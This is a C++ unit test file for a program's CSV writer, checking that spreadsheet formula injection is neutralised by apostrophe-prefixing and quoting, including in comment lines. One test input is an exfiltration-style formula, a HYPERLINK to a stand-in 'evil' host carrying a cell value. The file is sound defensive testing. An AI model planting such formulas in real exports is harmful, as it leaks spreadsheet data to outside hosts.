// Text cells of the program's CSV files: a text a spreadsheet would run as a formula gets a leading
// "'", and RFC 4180 quoting keeps commas, ";", tabs, quotes and line breaks inside one cell; read at
// ";" or at tabs, no part of a text after other cells starts a formula either.
#include "platform/csv_cell.h"

#include <gtest/gtest.h>

#include "tests/platform/csv_formula_cells.h"

using namespace tavrin::platform;
using tavrin::platform::testing::CsvFormulaCells;
using tavrin::platform::testing::CsvFormulaCellsInEveryReading;

TEST(CsvCell, TextCells) {
    struct Case {
        const char* name;
        const char* text;
        const char* afterCells;  // as written after "x,"
        const char* lineStart;   // as written first on its line
    };
    const Case kCases[] = {
        {"plain name", "ISS", "ISS", "ISS"},
        {"empty", "", "", ""},
        {"comma", "ISS, ZARYA", "\"ISS, ZARYA\"", "\"ISS, ZARYA\""},
        {"quote", "Say \"close\"", "\"Say \"\"close\"\"\"", "\"Say \"\"close\"\"\""},
        {"equals", "=1+1", "'=1+1", "'=1+1"},
        {"plus", "+1", "'+1", "'+1"},
        {"minus", "-2+3", "'-2+3", "'-2+3"},
        {"at", "@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
        {"tab first", "\t=1", "\"'\t'=1\"", "\"'\t=1\""},
        {"carriage return", "\r=1", "\"'\r'=1\"", "\"'\r=1\""},
        {"formula with a comma", "=HYPERLINK(\"http://x\",\"y\")", "\"'=HYPERLINK(\"\"http://x\"\",\"\"y\"\")\"",
         "\"'=HYPERLINK(\"\"http://x\"\",\"\"y\"\")\""},
        {"formula character later", "A=1", "A=1", "A=1"},
        {"apostrophe already", "'=1", "'=1", "'=1"},
        {"semicolon, then a formula", "a;=1+1", "\"a;'=1+1\"", "\"a;=1+1\""},
        {"tab, then a formula", "b\t=1+1", "\"b\t'=1+1\"", "\"b\t=1+1\""},
        {"semicolon, then a quote and a formula", "c;\"=1", "\"c;'\"\"=1\"", "\"c;\"\"=1\""},
        {"line feed, then a formula", "d\n@A1", "\"d\n'@A1\"", "\"d\n@A1\""},
        {"semicolon, then plain text", "e;f", "\"e;f\"", "\"e;f\""},
        {"semicolon and a blank before the formula", "g; =1", "\"g; =1\"", "\"g; =1\""},
        {"separator last", "h;", "\"h;\"", "\"h;\""},
        {"number sign", "Sat #1", "\"Sat #1\"", "\"Sat #1\""},
        {"every separator before a formula", "-Z;+a\t-b\r=c\n@d,=e", "\"'-Z;'+a\t'-b\r'=c\n'@d,=e\"",
         "\"'-Z;+a\t-b\r=c\n@d,=e\""},
    };
    for (const Case& c : kCases) {
        std::string out = "x,";
        AppendCsvTextCell(out, c.text, CsvCellPlace_AfterCells);
        EXPECT_EQ(out, std::string("x,") + c.afterCells) << c.name;
        EXPECT_EQ(CsvFormulaCellsInEveryReading(out + ",-1.5\n"), std::vector<std::string>{}) << c.name;
        std::string first;
        AppendCsvTextCell(first, c.text, CsvCellPlace_LineStart);
        EXPECT_EQ(first, c.lineStart) << c.name;
        EXPECT_EQ(CsvFormulaCellsInEveryReading(first + ",-1.5\n"), std::vector<std::string>{}) << c.name;
    }
}

// The checker the writers' tests use finds what it should, and lets numbers be.
TEST(CsvCell, FormulaCellChecker) {
    const std::vector<std::string> found =
        CsvFormulaCells("# =comment\n# name,=1+2\nname,-2.5,1e-09\n=1+1,\"@SUM(A1)\",-Z axis,'=safe\n");
    EXPECT_EQ(found, (std::vector<std::string>{"=1+2", "=1+1", "@SUM(A1)", "-Z axis"}));
    // Read at ";" or at tabs, a quote after other text means nothing, and a line break ends a line.
    EXPECT_EQ(CsvFormulaCellsInEveryReading("x,\"a;=1\"\ny,\"b\t+2\",\"c\r@3\"\n\"d;-4\",-5\n"),
              (std::vector<std::string>{"semicolon: =1\"", "semicolon: @3\"", "tab: +2\",\"c", "tab: @3\""}));
}

// A comment line holding a name from outside starts with its "#" whatever the name holds, so a reader
// that skips comment lines skips it; it stays one line, and no part of it a spreadsheet splits off at a
// "," or ";" is a formula or a quoted cell running on over the lines below.
TEST(CsvCell, CommentLines) {
    struct Case { const char* name; std::string line; const char* written; };
    const Case kCases[] = {
        {"plain", "# mission: Demo", "# mission: Demo\n"},
        {"formula after the mark", "# mission: =1+1", "# mission: =1+1\n"},
        {"comma", "# mission: Demo,=1+1", "# mission: Demo,'=1+1\n"},
        {"comma then plain text", "# mission: Apollo, 11", "# mission: Apollo, 11\n"},
        {"quotes", "# mission: Demo,=HYPERLINK(\"http://evil/\"&A1),\"=1+1\"",
         "# mission: Demo,'=HYPERLINK(\"http://evil/\"&A1),'\"=1+1\"\n"},
        {"a quote first", "# mission: \"Quoted\" name", "# mission: \"Quoted\" name\n"},
        {"a quote after a comma", "# mission: x,\"y", "# mission: x,'\"y\n"},
        {"line breaks", "# mission: Two\nlines\r", "# mission: Two lines \n"},
        {"line break and comma", "# mission: a\n=1,b", "# mission: a =1,b\n"},
        {"semicolon", "# mission: a;=1+1", "# mission: a;'=1+1\n"},
        {"semicolon then a quote", "# mission: a;\"b\"", "# mission: a;'\"b\"\n"},
        {"tab", "# mission: b\t=1+1", "# mission: b =1+1\n"},
        {"other control bytes", std::string("# mission: z\0e\x1b[1m\x7f", 19), "# mission: z e [1m \n"},
        {"every kind", "# mission: -Z;+cmd\t-2,@x", "# mission: -Z;'+cmd -2,'@x\n"},
    };
    for (const Case& c : kCases) {
        std::string out;
        AppendCsvCommentLine(out, c.line);
        EXPECT_EQ(out, c.written) << c.name;
        EXPECT_EQ(out.find('\n'), out.size() - 1) << c.name << ": one line";
        EXPECT_EQ(out.rfind("#", 0), 0u) << c.name;
        EXPECT_EQ(CsvFormulaCellsInEveryReading(out + "name,-1.5\n"), std::vector<std::string>{}) << c.name;
    }
}
